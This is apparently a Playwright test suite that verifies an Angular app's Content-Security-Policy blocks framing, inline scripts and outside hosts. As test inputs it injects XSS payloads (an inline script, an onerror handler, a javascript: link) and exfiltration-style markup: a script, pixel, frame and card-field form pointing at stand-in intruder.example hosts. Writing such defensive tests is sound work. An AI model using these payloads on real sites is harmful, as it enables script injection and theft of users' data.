import { INJECTED } from '../support/accessibility-scan';
import type { CspViolations } from '../support/csp-violations';
import { expect, test } from '../support/fixtures';

function directives(policy: string | null | undefined): string[] {
  return (policy ?? '')
    .split(';')
    .map((directive) => directive.trim().replace(/\s+/g, ' '))
    .filter((directive) => directive !== '');
}

/** Takes the breaches as they come until one matches; answers all it took. */
async function takeUntil(violations: CspViolations, expected: RegExp): Promise<string[]> {
  const taken: string[] = [];
  await expect
    .poll(() => {
      taken.push(...violations.take());
      return taken.some((line) => expected.test(line));
    })
    .toBe(true);
  return taken;
}

interface Injected {
  qoInjected?: string;
  qoErrorSeen?: boolean;
}

test('the server sends the page its own policy, with framing refused', async ({ page }) => {
  const response = await page.goto('/');
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');

  expect(directives(meta)).toEqual(
    expect.arrayContaining(["default-src 'self'", "object-src 'none'", "base-uri 'self'"]),
  );
  expect(directives(response?.headers()['content-security-policy'])).toEqual([
    ...directives(meta),
    "frame-ancestors 'none'",
  ]);
});

test('no page can frame the app, not even its own', async ({ page, cspViolations }) => {
  await page.route('/framer.html', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<iframe src="/"></iframe>' }),
  );
  await page.goto('/framer.html');

  const taken = await takeUntil(cspViolations, /Framing .* violates .*frame-ancestors 'none'/);
  for (const line of taken) {
    expect(line).toContain('frame-ancestors');
  }
  await expect(page.frameLocator('iframe').locator('app-root')).toHaveCount(0);
});

/**
 * Puts markup into the running page as a script of the page would (a fragment's scripts run),
 * and follows a link in it.
 */
function injectMarkup({ html, mark }: { html: string; mark: string }): void {
  const holder = document.createElement('div');
  // The accessibility scan leaves the intruder's markup out.
  holder.setAttribute(mark, '');
  holder.append(document.createRange().createContextualFragment(html));
  holder.querySelector('img')?.addEventListener('error', () => {
    (window as Injected).qoErrorSeen = true;
  });
  document.body.append(holder);
  holder.querySelector('a')?.click();
}

const INLINE_HANDLER = `<img src="data:," onerror="window.qoInjected = 'handler'">`;

const INJECTIONS = [
  ['an inline script', 'script-src-elem', `<script>window.qoInjected = 'script'</script>`],
  ['an inline event handler', 'script-src-attr', INLINE_HANDLER],
  [
    'a script from another host',
    'script-src-elem',
    '<script src="https://scripts.intruder.example/steal.js"></script>',
  ],
  [
    'a javascript: link',
    'script-src-elem',
    `<a href="javascript:window.qoInjected = 'link'">go</a>`,
  ],
] as const;

for (const [name, directive, html] of INJECTIONS) {
  test(`${name} put into the running app does not run`, async ({ page, cspViolations }) => {
    await page.goto('/');
    await expect(page.locator('page-user-country-qo')).toBeVisible();

    await page.evaluate(injectMarkup, { html, mark: INJECTED });

    const taken = await takeUntil(cspViolations, new RegExp(`^${directive} blocked`));
    for (const line of taken) {
      expect(line).toContain('script-src');
    }
    expect(await page.evaluate(() => (window as Injected).qoInjected)).toBeUndefined();
  });
}

test('the inline handler had its event: only the policy kept it from running', async ({
  page,
  cspViolations,
}) => {
  await page.goto('/');
  await expect(page.locator('page-user-country-qo')).toBeVisible();
  await page.evaluate(injectMarkup, { html: INLINE_HANDLER, mark: INJECTED });
  await expect.poll(() => page.evaluate(() => (window as Injected).qoErrorSeen)).toBe(true);
  await takeUntil(cspViolations, /^script-src-attr blocked/);
  expect(await page.evaluate(() => (window as Injected).qoInjected)).toBeUndefined();
});

/** Puts markup into the running page and sends the form in it, as a script of the page would. */
function injectAndSend({ html, mark }: { html: string; mark: string }): void {
  const holder = document.createElement('div');
  holder.setAttribute(mark, '');
  holder.append(document.createRange().createContextualFragment(html));
  document.body.append(holder);
  holder.querySelector('form')?.requestSubmit();
}

const OUTSIDE_HOSTS = [
  ['a picture', 'img-src', '<img src="https://pictures.intruder.example/pixel.png" alt="">'],
  [
    'a page in a frame',
    'frame-src',
    '<iframe src="https://pages.intruder.example/" title="Intruder"></iframe>',
  ],
  [
    'a form',
    'form-action',
    '<form action="https://forms.intruder.example/" method="post"><input name="card"></form>',
  ],
] as const;

for (const [name, directive, html] of OUTSIDE_HOSTS) {
  test(`${name} of a host the app does not use is refused`, async ({ page, cspViolations }) => {
    await page.goto('/');
    await expect(page.locator('page-user-country-qo')).toBeVisible();

    await page.evaluate(injectAndSend, { html, mark: INJECTED });

    // The browser reports it twice, as a violation event and as a console line.
    const taken: string[] = [];
    await expect
      .poll(() => {
        taken.push(...cspViolations.take());
        const event = taken.some((line) => line.startsWith(`${directive} blocked`));
        return event && taken.some((line) => line.startsWith('console '));
      })
      .toBe(true);
    for (const line of taken) {
      expect(line).toContain(directive);
    }
    // The app stays (a locator would wait for the navigation the refused form began).
    const appShown = () => document.querySelector('page-user-country-qo') !== null;
    expect(await page.evaluate(appShown)).toBe(true);
  });
}
